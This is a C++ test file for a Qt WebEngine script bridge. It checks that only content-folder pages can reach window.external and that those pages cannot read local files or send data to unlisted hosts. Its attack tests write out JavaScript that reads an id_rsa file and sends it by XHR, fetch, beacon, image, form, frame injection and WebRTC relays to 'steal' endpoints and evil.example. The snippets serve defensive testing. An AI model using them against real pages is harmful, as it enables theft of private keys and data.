#include "ordering/windows/custompage.h"
#include "ordering/windows/scriptbridge.h"
#include "platform/fdio.h"
#include "platform/gateproxy.h"

#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QWebEngineLoadingInfo>
#include <QWebEngineProfile>
#include <QWebEngineUrlRequestInfo>

#include <gtest/gtest.h>

#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <cerrno>
#include <fstream>
#include <memory>
#include <vector>

#include "common/heldconnections.h"
#include "common/qtapp.h"
#include "common/tempdir.h"
#include "bridgefixture.h"
#include "tools/labserver.h"

namespace fw {
namespace {

namespace fs = std::filesystem;
using fwtest::RunJs;

struct BridgePage {
    BridgePage()
    {
        fwtest::LabApp();
        fs::create_directories(content);
        fwtest::WriteFileBytes(content / "page.htm", "<html><head><title>t</title></head><body>page</body></html>");
        profile = new QWebEngineProfile();
        page = new CCustomWebPage(profile, object, content);
    }
    ~BridgePage()
    {
        delete page;
        delete profile;
    }
    QUrl PageUrl(const char* name = "page.htm") const
    {
        return QUrl::fromLocalFile(QString::fromStdString((content / name).string()));
    }

    fwtest::TempDir dir;
    fs::path content = dir / "content";
    std::shared_ptr<fwtest::CTestObject> object = std::make_shared<fwtest::CTestObject>("top", 2);
    QWebEngineProfile* profile = nullptr;
    CCustomWebPage* page = nullptr;
};

TEST(ScriptBridge, ContentPageCallsMethodsPropertiesSubObjectsAndTextSynchronously)
{
    BridgePage p;
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));

    EXPECT_EQ(RunJs(*p.page, "window.external.twice(21)").toInt(), 42);
    EXPECT_EQ(RunJs(*p.page, "window.external.twice('7')").toInt(), 14);   // coerced to the row's type
    EXPECT_EQ(RunJs(*p.page, "window.external.name").toString(), "top");
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.name").toString(), "string");
    EXPECT_EQ(RunJs(*p.page, "window.external.child.name").toString(), "top.child");
    EXPECT_EQ(RunJs(*p.page, "window.external.child.child.name").toString(), "top.child.child");
    EXPECT_EQ(RunJs(*p.page, "window.external.child.child.child === null").toBool(), true);
    EXPECT_EQ(RunJs(*p.page, "window.external.nothing() === null").toBool(), true);
    // Text crosses both ways as UTF-8 and comes back whole.
    const QString text = QString::fromUtf8("Grüße – 写真 ✓ \"q\" & ?a=b");
    EXPECT_EQ(RunJs(*p.page, "window.external.echo(" + QString::fromUtf8("'Grüße – 写真 ✓ \"q\" & ?a=b'") + ")")
                  .toString(),
              text);
    EXPECT_EQ(p.object->m_strLastEcho, text.toStdString());

    // A waiting member: the page's call blocks, the answer comes from the
    // event loop later, and the script gets it as the call's result.
    EXPECT_EQ(RunJs(*p.page, "(function(){ var a = window.external.later(4); return a + 1; })()").toInt(), 6);

    // The same sub-object is one object for the page (one handle), and a
    // member that is not in the table is no function.
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.child.twice").toString(), "function");
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.missing").toString(), "undefined");
    EXPECT_EQ(p.page->GetBridge()->GetHandleCount(), 3u);   // the object, child, child.child

    // A prompt to the bridge with another token is answered null, without a
    // dialog.
    EXPECT_TRUE(RunJs(*p.page, "prompt('fwexternal://00/', 'g/0/name?a=%5B%5D') === null").toBool());
    // With the right token a method that only reads is answered, and one
    // that does more is answered null and not run: it goes as a request.
    const QString base = RunJs(*p.page, R"JS((function () {
        var seen = '', open = XMLHttpRequest.prototype.open;
        XMLHttpRequest.prototype.open = function (method, url) { seen = url; return open.apply(this, arguments); };
        try { window.external.echo('sent'); } finally { XMLHttpRequest.prototype.open = open; }
        return seen.replace(/[^\/]*\?.*$/, '').replace(/m\/0\/$/, '');
      })())JS").toString();
    ASSERT_TRUE(base.startsWith("fwexternal://")) << base.toStdString();
    EXPECT_EQ(RunJs(*p.page, "prompt('" + base + "', 'm/0/twice?a=%5B21%5D')").toString(), R"({"v":42})");
    EXPECT_TRUE(RunJs(*p.page, "prompt('" + base + "', 'm/0/echo?a=%5B%22prompted%22%5D') === null").toBool());
    EXPECT_EQ(p.object->m_strLastEcho, "sent");
}

TEST(ScriptBridge, HandedOutObjectsStayAliveWhileThePageHoldsThem)
{
    BridgePage p;
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    RunJs(*p.page, "window.kept = window.external.child; true");
    std::weak_ptr<fwtest::CTestObject> child = p.object->m_pChild;
    p.object->m_pChild.reset();   // its owner lets it go (a refreshed list)
    ASSERT_FALSE(child.expired());
    EXPECT_EQ(RunJs(*p.page, "window.kept.name").toString(), "top.child");
    // A new document lets the page's objects go.
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    EXPECT_TRUE(child.expired());
}

TEST(ScriptBridge, OnlyContentPagesGetTheExternalObject)
{
    BridgePage p;
    // A page beside the content folder, and one of the lab's server.
    fwtest::WriteFileBytes(p.dir / "outside.htm", "<html><body>outside</body></html>");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, QUrl::fromLocalFile(QString::fromStdString((p.dir / "outside.htm").string()))));
    EXPECT_NE(RunJs(*p.page, "typeof (window.external && window.external.twice)").toString(), "function");

    CLabServer server;
    ASSERT_TRUE(server.Start());
    server.AddRoute("GET", "/page.htm", [](const LabRequest&, LabAnswer& answer) {
        answer.body = "<html><body>lab</body></html>";
        answer.contentType = "text/html";
    });
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, QUrl(QString::fromStdString(server.Url("/page.htm")))));
    EXPECT_NE(RunJs(*p.page, "typeof (window.external && window.external.twice)").toString(), "function");
    // Even knowing the address, a page of another origin is refused.
    const int calls = p.object->m_nCalls;
    EXPECT_EQ(RunJs(*p.page, "(function(){ try { var x = new XMLHttpRequest();"
                             " x.open('GET', 'fwexternal://00/m/0/twice?a=%5B1%5D', false); x.send();"
                             " return 'answered ' + x.status; } catch (e) { return 'refused'; } })()")
                  .toString(),
              "refused");
    EXPECT_EQ(p.object->m_nCalls, calls);

    // A link out of the content folder by ".." is not a content page either.
    fs::create_directories(p.content / "sub");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl("sub/../../outside.htm")));
    EXPECT_NE(RunJs(*p.page, "typeof (window.external && window.external.twice)").toString(), "function");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    EXPECT_EQ(RunJs(*p.page, "typeof window.external.twice").toString(), "function");
}

// The bridge's address of a loaded content page, as its script sends calls.
QString BridgeBase(QWebEnginePage& page)
{
    return RunJs(page, R"JS((function () {
        var seen = '', open = XMLHttpRequest.prototype.open;
        XMLHttpRequest.prototype.open = function (method, url) { seen = url; return open.apply(this, arguments); };
        try { window.external.echo('sent'); } finally { XMLHttpRequest.prototype.open = open; }
        return seen.replace(/[^\/]*\?.*$/, '').replace(/m\/0\/$/, '');
      })())JS").toString();
}

// Frames a content page hands its bridge's address to: by prompt and by
// request alike, only a document of the content folder's own origin is
// answered; frames of no origin of their own (sandboxed, data:) and the
// lab's are not.
TEST(ScriptBridge, OnlyTheContentFoldersOriginIsAnsweredByPromptOrRequest)
{
    BridgePage p;
    CLabServer server;
    ASSERT_TRUE(server.Start());
    // Each frame waits for the address, tries both roads and reports.
    const std::string tries =
        "<script>window.addEventListener('message', function (e) { var base = e.data.base, r = {name: e.data.name};"
        " try { r.prompt = prompt(base, 'm/0/twice?a=%5B21%5D'); } catch (x) { r.prompt = 'thrown'; }"
        " try { var x = new XMLHttpRequest(); x.open('GET', base + 'm/0/twice?a=%5B21%5D', false); x.send();"
        "   r.request = x.status === 200 ? x.responseText : 'status ' + x.status; } catch (x) { r.request = 'refused'; }"
        " parent.postMessage(r, '*'); });</script>";
    fwtest::WriteFileBytes(p.content / "tries.htm", "<html><body>" + tries + "</body></html>");
    server.AddRoute("GET", "/tries.htm", [tries](const LabRequest&, LabAnswer& a) {
        a.body = "<html><body>" + tries + "</body></html>";
        a.contentType = "text/html";
    });
    p.page->SetLabHosts({"127.0.0.1"});
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    const QString base = BridgeBase(*p.page);
    ASSERT_TRUE(base.startsWith("fwexternal://")) << base.toStdString();

    const QString triesLiteral =
        QString::fromUtf8(QJsonDocument(QJsonArray{QString::fromStdString(tries)}).toJson(QJsonDocument::Compact)) + "[0]";
    struct Frame {
        const char* name;
        QString attributes;   // of the iframe: its address and sandbox
        bool answered;
    };
    const Frame frames[] = {
        {"content", "src: 'tries.htm'", true},
        {"srcdoc", "srcdoc: " + triesLiteral, true},
        {"sandboxed content", "src: 'tries.htm', sandbox: 'allow-scripts allow-modals'", false},
        {"sandboxed srcdoc", "srcdoc: " + triesLiteral + ", sandbox: 'allow-scripts allow-modals'", false},
        {"data", "src: 'data:text/html,' + encodeURIComponent(" + triesLiteral + ")", false},
        {"lab", "src: '" + QString::fromStdString(server.Url("/tries.htm")) + "'", false},
        {"sandboxed lab", "src: '" + QString::fromStdString(server.Url("/tries.htm")) +
                              "', sandbox: 'allow-scripts allow-modals'", false},
    };
    RunJs(*p.page, "window.answers = {}; window.addEventListener('message', function (e) {"
                   " window.answers[e.data.name] = e.data; }); true");
    const int calls = p.object->m_nCalls;
    int answered = 0;
    for (const Frame& f : frames) {
        RunJs(*p.page, QStringLiteral("(function () { var a = {%1}, f = document.createElement('iframe');"
                                      " if (a.sandbox) f.setAttribute('sandbox', a.sandbox);"
                                      " if (a.srcdoc) f.srcdoc = a.srcdoc; else f.src = a.src;"
                                      " f.onload = function () { f.contentWindow.postMessage({base: '%2', name: '%3'}, '*'); };"
                                      " document.body.appendChild(f); })(); true")
                           .arg(f.attributes, base, QString::fromLatin1(f.name)));
        answered += f.answered ? 2 : 0;
    }
    ASSERT_TRUE(fwtest::WaitFor([&] {
        return RunJs(*p.page, "Object.keys(window.answers).length").toInt() == static_cast<int>(std::size(frames));
    })) << RunJs(*p.page, "JSON.stringify(window.answers)").toString().toStdString();
    for (const Frame& f : frames) {
        const QString answer = QStringLiteral("window.answers['%1']").arg(QString::fromLatin1(f.name));
        const std::string prompted = RunJs(*p.page, "String(" + answer + ".prompt)").toString().toStdString();
        const std::string requested = RunJs(*p.page, answer + ".request").toString().toStdString();
        if (f.answered) {
            EXPECT_EQ(prompted, R"({"v":42})") << f.name;
            EXPECT_EQ(requested, R"({"v":42})") << f.name;
        } else {
            EXPECT_EQ(prompted, "null") << f.name;
            EXPECT_EQ(requested.find("42"), std::string::npos) << f.name << ": " << requested;
        }
    }
    EXPECT_EQ(p.object->m_nCalls, calls + answered);
}

// What a local document may reach: its content folder, the bridge, the
// lab's hosts; pictures of the picture folders as images only.
TEST(ScriptBridge, ReachOfALocalDocument)
{
    using R = QWebEngineUrlRequestInfo;
    fwtest::TempDir dir;
    const fs::path content = dir / "content";
    const std::vector<fs::path> pictures{dir / "Products", dir / "catalogue"};
    fs::create_directories(content / "sub");
    const QStringList lab{"lab.example", "127.0.0.1"};
    auto file = [&](const fs::path& p) { return QUrl::fromLocalFile(QString::fromStdString(p.string())); };
    struct Case {
        QUrl url;
        R::ResourceType type;
        bool may;
    };
    const Case cases[] = {
        {file(content / "page.htm"), R::ResourceTypeMainFrame, true},
        {file(content / "sub" / "lab.css"), R::ResourceTypeStylesheet, true},
        {file(content / "page.htm"), R::ResourceTypeXhr, true},
        {file(content / "sub" / "PAGE.HTML"), R::ResourceTypeSubFrame, true},
        // Documents that carry no content policy: read, never shown.
        {file(content / "picture.svg"), R::ResourceTypeSubFrame, false},
        {file(content / "picture.svg"), R::ResourceTypeObject, false},
        {file(content / "data.xml"), R::ResourceTypeMainFrame, false},
        {file(content / "picture.svg"), R::ResourceTypeImage, true},
        {file(content / "data.xml"), R::ResourceTypeXhr, true},
        {file(dir / "id_rsa"), R::ResourceTypeXhr, false},
        {file(dir / "id_rsa"), R::ResourceTypeImage, false},
        {file(dir / "outside.htm"), R::ResourceTypeMainFrame, false},
        {file(dir / "outside.htm"), R::ResourceTypeSubFrame, false},
        {file(content / "sub/../../id_rsa"), R::ResourceTypeXhr, false},
        {file(dir / "Products" / "Album" / "thumb.jpg"), R::ResourceTypeImage, true},
        {file(dir / "catalogue" / "album.JPG"), R::ResourceTypeImage, true},
        {file(dir / "Products" / "Album" / "product.dat"), R::ResourceTypeImage, false},   // no picture
        {file(dir / "Products" / "thumb.jpg"), R::ResourceTypeXhr, false},
        {file(dir / "Products" / "thumb.jpg"), R::ResourceTypeScript, false},
        {file(dir / "Pictures" / "private.jpg"), R::ResourceTypeImage, false},   // not a picture folder
        {file(dir / "Products/../Pictures/private.jpg"), R::ResourceTypeImage, false},
        {QUrl("fwexternal://0123/m/0/twice?a=%5B1%5D"), R::ResourceTypeXhr, true},
        {QUrl("http://lab.example/calc"), R::ResourceTypeXhr, true},
        {QUrl("https://LAB.example:8443/x.png"), R::ResourceTypeImage, true},
        {QUrl("http://127.0.0.1:9/steal"), R::ResourceTypeXhr, true},
        {QUrl("http://localhost:9/steal"), R::ResourceTypeXhr, false},
        {QUrl("http://evil.example/steal"), R::ResourceTypeImage, false},
        {QUrl("http://lab.example.evil.example/"), R::ResourceTypeXhr, false},
        {QUrl("ftp://lab.example/x"), R::ResourceTypeXhr, false},
        {QUrl("ws://lab.example/x"), R::ResourceTypeXhr, false},
        {QUrl("about:blank"), R::ResourceTypeSubFrame, true},
        {QUrl("data:text/plain,x"), R::ResourceTypeXhr, true},
    };
    for (const Case& c : cases)
        EXPECT_EQ(CPageReach::MayReach(c.url, c.type, content, lab, pictures), c.may) << c.url.toString().toStdString();
    // No lab host configured: no web address at all.
    EXPECT_FALSE(CPageReach::MayReach(QUrl("http://lab.example/calc"), R::ResourceTypeXhr, content, {}, pictures));

    EXPECT_EQ(HostsOfAddresses({"http://Lab.Example:8080/calculate", "https://lab.example/register?x=1",
                                "file:///etc/passwd", "", "not an address", "https://pay.example/"}),
              (QStringList{"lab.example", "pay.example"}));
}

// The review's attack: a content page (one a tampered answer took over) tries
// to read a private file beside the content folder and send it to a server
// the lab did not name. Neither works; the bridge and the lab's server do.
TEST(ScriptBridge, AContentPageReadsNoFileAndPostsToNoUnlistedHost)
{
    BridgePage p;
    CLabServer server;
    ASSERT_TRUE(server.Start());
    server.AddRoute("POST", "/calc", [](const LabRequest&, LabAnswer& a) { a.body = "priced"; });
    fwtest::WriteFileBytes(p.dir / "id_rsa", "-----BEGIN PRIVATE KEY----- secret");
    QImage dot(1, 1, QImage::Format_RGB32);
    dot.fill(Qt::red);
    fs::create_directories(p.dir / "Products");
    ASSERT_TRUE(dot.save(QString::fromStdString((p.content / "dot.png").string())));
    ASSERT_TRUE(dot.save(QString::fromStdString((p.dir / "Products" / "thumb.png").string())));
    ASSERT_TRUE(dot.save(QString::fromStdString((p.dir / "private.png").string())));
    p.page->SetLabHosts({"127.0.0.1"});
    p.page->SetPictureFolders({p.dir / "Products"});
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));

    const QString key = QUrl::fromLocalFile(QString::fromStdString((p.dir / "id_rsa").string())).toString();
    // Reading the file: synchronous XMLHttpRequest and fetch.
    EXPECT_EQ(RunJs(*p.page, "(function(){ try { var x = new XMLHttpRequest(); x.open('GET', '" + key +
                                 "', false); x.send(); return x.responseText; } catch (e) { return 'refused'; } })()")
                  .toString()
                  .toStdString(),
              "refused");
    RunJs(*p.page, "window.got = 'waiting'; fetch('" + key +
                       "').then(function (r) { return r.text(); }).then(function (t) { window.got = t; },"
                       " function () { window.got = 'refused'; }); true");
    ASSERT_TRUE(fwtest::WaitFor([&] { return RunJs(*p.page, "window.got").toString() != "waiting"; }));
    EXPECT_EQ(RunJs(*p.page, "window.got").toString().toStdString(), "refused");
    // Pictures: a saved product's thumbnail shows, a picture elsewhere does not.
    auto picture = [&](const fs::path& file) {
        RunJs(*p.page, "window.shown = 0; var i = new Image(); i.onload = function () { window.shown = i.naturalWidth; };"
                       " i.onerror = function () { window.shown = -1; }; i.src = '" +
                           QUrl::fromLocalFile(QString::fromStdString(file.string())).toString() + "'; true");
        fwtest::WaitFor([&] { return RunJs(*p.page, "window.shown").toInt() != 0; });
        return RunJs(*p.page, "window.shown").toInt();
    };
    EXPECT_EQ(picture(p.dir / "Products" / "thumb.png"), 1);
    EXPECT_EQ(picture(p.dir / "private.png"), -1);
    EXPECT_EQ(picture(p.content / "dot.png"), 1);

    // Sending: every road to a host the lab did not name (the same server
    // under another name), then one to the lab's own.
    const QString unlisted = QString::fromStdString("http://localhost:" + std::to_string(server.Port()));
    RunJs(*p.page, "(function(){"
                   " try { var x = new XMLHttpRequest(); x.open('POST', '" + unlisted + "/steal-xhr', true);"
                   " x.send('key'); } catch (e) {}"
                   " fetch('" + unlisted + "/steal-fetch', {method: 'POST', mode: 'no-cors', body: 'key'})"
                   ".catch(function () {});"
                   " new Image().src = '" + unlisted + "/steal-image?k=key';"
                   " try { navigator.sendBeacon('" + unlisted + "/steal-beacon', 'key'); } catch (e) {}"
                   " try { new WebSocket('" + QString(unlisted).replace("http:", "ws:") + "/steal-socket'); } catch (e) {}"
                   " var f = document.createElement('iframe'); f.src = '" + unlisted + "/steal-frame';"
                   " document.body.appendChild(f);"
                   " var x2 = new XMLHttpRequest(); x2.open('POST', '" + QString::fromStdString(server.Url("/calc")) +
                   "', true); x2.send('order'); return true; })()");
    ASSERT_TRUE(server.WaitForRequests(1, 60000));
    // A form sent by the page takes the main frame to the host: stopped too.
    RunJs(*p.page, "var form = document.createElement('form'); form.method = 'POST'; form.action = '" + unlisted +
                       "/steal-form'; document.body.appendChild(form); form.submit(); true");
    fwtest::WaitFor([] { return false; }, 1000);
    bool calculated = false;
    for (const LabRequest& r : server.Requests()) {
        EXPECT_EQ(r.path.find("/steal"), std::string::npos) << r.path;
        calculated = calculated || (r.path == "/calc" && r.body == "order");
    }
    EXPECT_TRUE(calculated);
    // The page is still there, and so is its bridge.
    EXPECT_EQ(p.page->url(), p.PageUrl());
    EXPECT_EQ(RunJs(*p.page, "window.external.twice(21)").toInt(), 42);
    EXPECT_EQ(RunJs(*p.page, "window.external.later(1)").toInt(), 2);

    // A page of the lab in a frame of the content page, driven by it.
    server.AddRoute("GET", "/lab.htm", [](const LabRequest&, LabAnswer& a) {
        a.body = "<html><body>lab</body></html>";
        a.contentType = "text/html";
    });
    RunJs(*p.page, "window.framed = 'waiting'; var lf = document.createElement('iframe');"
                   " lf.onload = function () { try { var d = lf.contentWindow.document;"
                   " var s = d.createElement('script'); s.textContent = \"new Image().src = '" + unlisted +
                       "/steal-via-frame';\"; d.body.appendChild(s); window.framed = 'driven'; }"
                   " catch (e) { window.framed = 'refused'; } };"
                   " lf.src = '" + QString::fromStdString(server.Url("/lab.htm")) + "'; document.body.appendChild(lf); true");
    ASSERT_TRUE(fwtest::WaitFor([&] { return RunJs(*p.page, "window.framed").toString() != "waiting"; }));

    // Leaving: while the program loads the lab's page, the content page's
    // last handlers run, and still reach nothing.
    RunJs(*p.page, "function leave() { var k = 'none';"
                   " try { var x = new XMLHttpRequest(); x.open('GET', '" + key + "', false); x.send(); k = x.responseText; }"
                   " catch (e) {}"
                   " navigator.sendBeacon('" + unlisted + "/steal-unload', k);"
                   " new Image().src = '" + unlisted + "/steal-unload-image?k=' + encodeURIComponent(k); }"
                   " window.addEventListener('pagehide', leave); window.addEventListener('unload', leave); true");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, QUrl(QString::fromStdString(server.Url("/lab.htm")))));
    fwtest::WaitFor([] { return false; }, 1000);
    for (const LabRequest& r : server.Requests())
        EXPECT_EQ(r.path.find("/steal"), std::string::npos) << r.path;
}

// A socket on a loopback address (127.0.0.1 unless told) that counts what
// reaches it: datagrams (UDP) or connections (TCP).
class LoopbackListener {
public:
    explicit LoopbackListener(bool tcp, uint32_t address = INADDR_LOOPBACK)
        : m_tcp(tcp), m_fd(::socket(AF_INET, (tcp ? SOCK_STREAM : SOCK_DGRAM) | SOCK_NONBLOCK | SOCK_CLOEXEC, 0))
    {
        sockaddr_in a {};
        a.sin_family = AF_INET;
        a.sin_addr.s_addr = htonl(address);
        socklen_t n = sizeof a;
        if (m_fd < 0 || ::bind(m_fd, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 ||
            (tcp && ::listen(m_fd, 8) != 0) || ::getsockname(m_fd, reinterpret_cast<sockaddr*>(&a), &n) != 0)
            return;
        m_port = ntohs(a.sin_port);
    }
    ~LoopbackListener()
    {
        if (m_fd >= 0)
            ::close(m_fd);
    }
    int Port() const { return m_port; }
    // What arrived so far.
    int Arrived()
    {
        for (;;) {
            char buffer[2048];
            const int fd = m_tcp ? ::accept4(m_fd, nullptr, nullptr, SOCK_CLOEXEC) : -1;
            if (m_tcp && fd >= 0)
                ::close(fd);
            const bool got = m_tcp ? fd >= 0 : ::recv(m_fd, buffer, sizeof buffer, 0) >= 0;
            if (!got)
                return m_count;
            ++m_count;
        }
    }

private:
    bool m_tcp;
    int m_fd;
    int m_port = 0;
    int m_count = 0;
};

// The script that opens a peer connection in window w to servers on the
// three roads (the two over UDP only: udpOnly); what it did comes back in
// window.rtc[where].
QString PeerConnectionScript(int udp, int tcp)
{
    return QStringLiteral(
               "window.rtc = window.rtc || {};"
               "window.tryRtc = function (w, where, udpOnly) {"
               "  var roads = [[['stun:127.0.0.1:%1'], 'all'], [['turn:127.0.0.1:%1?transport=udp'], 'all'],"
               "               [['turn:127.0.0.1:%2?transport=tcp'], 'relay']].slice(0, udpOnly ? 2 : 3);"
               "  var made = 0;"
               "  roads.forEach(function (r) { try {"
               "    var pc = new w.RTCPeerConnection({iceServers: [{urls: r[0], username: 'lab-password',"
               "                                      credential: 'x'}], iceTransportPolicy: r[1]});"
               "    pc.createDataChannel('d');"
               "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {});"
               "    ++made; } catch (e) {} });"
               "  window.rtc[where] = made; };")
        .arg(udp)
        .arg(tcp);
}

struct Where {
    const char* name;   // what the road leaves in window.rtc
    QString script;     // makes the frame or window and tries from it
};

// The roads to a window where the guard comes late: tryRtc(window, name)
// runs from each.
std::vector<Where> LateRoads()
{
    return {
        // The load event of a frame without an address fires inside appendChild.
        {"load-event", "var l = document.createElement('iframe');"
                       " l.addEventListener('load', function () { tryRtc(window[window.length - 1], 'load-event'); });"
                       " document.body.appendChild(l)"},
        // A frame still loading its address holds a first document no script
        // of ours ran in, and its load comes later.
        {"inserted", "var box = document.createElement('div'); document.body.appendChild(box);"
                     " box.addEventListener('DOMNodeInserted', function () {"
                     "   if (!('inserted' in window.rtc)) tryRtc(window[window.length - 1], 'inserted'); });"
                     " var fi = document.createElement('iframe'); fi.src = 'inner.htm'; box.appendChild(fi)"},
        {"captured", "var heard = function () { document.removeEventListener('DOMSubtreeModified', heard, true);"
                     "   tryRtc(window[window.length - 1], 'captured'); };"
                     " document.addEventListener('DOMSubtreeModified', heard, true);"
                     " var fc = document.createElement('iframe'); fc.src = 'inner.htm'; document.body.appendChild(fc)"},
        {"bare", "var hb = function () { removeEventListener('DOMNodeInserted', hb, true);"
                 "   tryRtc(window[window.length - 1], 'bare'); };"
                 " addEventListener('DOMNodeInserted', hb, true);"
                 " var fb = document.createElement('iframe'); fb.src = 'inner.htm'; document.body.appendChild(fb)"},
        // The frame's first document is guarded; the window, held, gets a new one.
        {"held", "var k = document.createElement('iframe'); k.src = 'inner.htm'; var held = null;"
                 " k.onload = function () { if (!held) { held = k.contentWindow; k.src = 'about:blank'; }"
                 "   else tryRtc(held, 'held'); }; document.body.appendChild(k)"},
        {"opened", "var o = window.open('about:blank'); if (o) tryRtc(o, 'opened'); else window.rtc.opened = 'none'"},
    };
}

// Runs each place's script in page and waits until every one has left its
// word in window.rtc.
void TryFrom(QWebEnginePage& page, const std::vector<Where>& places)
{
    QStringList names;
    for (const Where& w : places) {
        names << QStringLiteral("'%1'").arg(QString::fromLatin1(w.name));
        RunJs(page, "(function () { try { " + w.script + "; } catch (e) { window.rtc['thrown'] = String(e); } })(); true");
    }
    ASSERT_TRUE(fwtest::WaitFor([&] {
        return RunJs(page, "[" + names.join(",") + "].every(function (k) { return k in window.rtc; })").toBool();
    })) << RunJs(page, "JSON.stringify(window.rtc)").toString().toStdString();
    EXPECT_FALSE(RunJs(page, "'thrown' in window.rtc").toBool()) << RunJs(page, "window.rtc.thrown").toString().toStdString();
}

// A content page gets no WebRTC traffic out, from no frame and no window it
// opens: its traffic would be the engine's own sockets, round the reach. The
// roads include those where a script comes late: a frame's window reached
// inside the insertion that makes it, and a window held across a new
// document of its frame.
TEST(ScriptBridge, NoFrameOrWindowOfAContentPageSendsWebRtc)
{
    BridgePage p;
    fwtest::WriteFileBytes(p.content / "inner.htm", "<html><body>inner</body></html>");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    LoopbackListener udp(false), tcp(true);
    ASSERT_TRUE(udp.Port() > 0 && tcp.Port() > 0);
    RunJs(*p.page, PeerConnectionScript(udp.Port(), tcp.Port()));
    // The srcdoc frames run the attempt themselves and report by message.
    const QString own = "<script>" + PeerConnectionScript(udp.Port(), tcp.Port()) +
                        " tryRtc(window, 'x'); parent.postMessage(window.rtc.x, '*');</script>";
    const QString ownLiteral = QString::fromUtf8(QJsonDocument(QJsonArray{own}).toJson(QJsonDocument::Compact)) + "[0]";
    RunJs(*p.page, "window.addEventListener('message', function (e) { window.rtc['srcdoc' + (window.srcdocs++)] = e.data; });"
                   " window.srcdocs = 0; true");
    std::vector<Where> places = {
        {"page", "tryRtc(window, 'page')"},
        {"blank", "var f = document.createElement('iframe'); document.body.appendChild(f); tryRtc(f.contentWindow, 'blank')"},
        {"indexed", "var g = document.createElement('iframe'); g.src = 'about:blank'; document.body.appendChild(g);"
                    " tryRtc(window[window.length - 1], 'indexed')"},
        {"document", "var h = document.createElement('iframe'); document.body.appendChild(h);"
                     " tryRtc(h.contentDocument.defaultView, 'document')"},
        {"inner", "var c = document.createElement('iframe'); c.src = 'inner.htm'; document.body.appendChild(c);"
                  " c.onload = function () { tryRtc(window[window.length - 1], 'inner'); }"},
        {"srcdoc0", "var s = document.createElement('iframe'); s.srcdoc = " + ownLiteral + "; document.body.appendChild(s)"},
        {"srcdoc1", "var t = document.createElement('iframe'); t.setAttribute('sandbox', 'allow-scripts');"
                    " t.srcdoc = " + ownLiteral + "; document.body.appendChild(t)"},
    };
    for (Where& w : LateRoads())
        places.push_back(std::move(w));
    TryFrom(*p.page, places);
    if (HasFatalFailure())
        return;
    // What the attempts would send has had its time: a datagram to the
    // servers goes at once, a relay's connection within a second.
    fwtest::WaitFor([&] { return udp.Arrived() > 0 || tcp.Arrived() > 0; }, 5000);
    // No road made a connection at all: the engine's switches alone would
    // keep a relay's traffic in.
    EXPECT_TRUE(RunJs(*p.page, "Object.keys(window.rtc).every(function (k) {"
                               " return window.rtc[k] === 0 || window.rtc[k] === 'none'; })").toBool())
        << RunJs(*p.page, "JSON.stringify(window.rtc)").toString().toStdString();
    EXPECT_EQ(udp.Arrived(), 0) << RunJs(*p.page, "JSON.stringify(window.rtc)").toString().toStdString();
    EXPECT_EQ(tcp.Arrived(), 0) << RunJs(*p.page, "JSON.stringify(window.rtc)").toString().toStdString();

    // The engine sends no UDP of WebRTC's own for any page, whatever its
    // scripts: a page without the bridge makes its connections and nothing
    // reaches the servers over UDP.
    QWebEnginePage plain(p.profile);
    ASSERT_TRUE(fwtest::LoadAndWait(plain, p.PageUrl()));
    RunJs(plain, PeerConnectionScript(udp.Port(), tcp.Port()) + " tryRtc(window, 'page', true); true");
    EXPECT_EQ(RunJs(plain, "window.rtc.page").toInt(), 2);
    fwtest::WaitFor([&] { return udp.Arrived() > 0; }, 5000);
    EXPECT_EQ(udp.Arrived(), 0);
}

// The engine's own sockets reach no address the page's reach did not let a
// request go to: a relay over TCP on another loopback address gets no
// connection from any road to a window the guard comes late to, nor from a
// page without the guard, while the lab's address answers a request and
// takes a relay's connection.
TEST(ScriptBridge, APeerConnectionReachesNoAddressPastTheReach)
{
    BridgePage p;
    p.page->SetLabHosts({"127.0.0.1"});
    fwtest::WriteFileBytes(p.content / "inner.htm", "<html><body>inner</body></html>");
    ASSERT_TRUE(fwtest::LoadAndWait(*p.page, p.PageUrl()));
    CLabServer lab;
    ASSERT_TRUE(lab.Start());
    lab.AddRoute("GET", "/hello", [](const LabRequest&, LabAnswer&) {});
    LoopbackListener relay(true), outside(true, INADDR_LOOPBACK + 1);
    ASSERT_TRUE(relay.Port() > 0 && outside.Port() > 0);

    // The lab's addresses, asked by the page, answer (the relay only counts).
    for (const std::string& url : {lab.Url("/hello"), "http://127.0.0.1:" + std::to_string(relay.Port()) + "/"})
        RunJs(*p.page, QString::fromStdString("fetch('" + url + "', {mode: 'no-cors'}).catch(function () {}); true"));
    ASSERT_TRUE(fwtest::WaitFor([&] {
        const std::vector<LabRequest> asked = lab.Requests();
        return relay.Arrived() == 1 && asked.size() == 1 && asked[0].path == "/hello" && asked[0].status == 200;
    }));

    const QString relays = QStringLiteral(
        "window.rtc = window.rtc || {}; window.pcs = {outside: [], lab: []};"
        "window.tryRtc = function (w, where) {"
        "  var made = 0;"
        "  [['outside', 'turn:127.0.0.2:%1?transport=tcp'], ['lab', 'turn:127.0.0.1:%2?transport=tcp']].forEach("
        "   function (s) { try {"
        "    var pc = new w.RTCPeerConnection({iceServers: [{urls: [s[1]], username: 'lab-password', credential: 'x'}],"
        "                                      iceTransportPolicy: 'relay'});"
        "    pc.createDataChannel('d'); window.pcs[s[0]].push(pc);"
        "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {});"
        "    ++made; } catch (e) {} });"
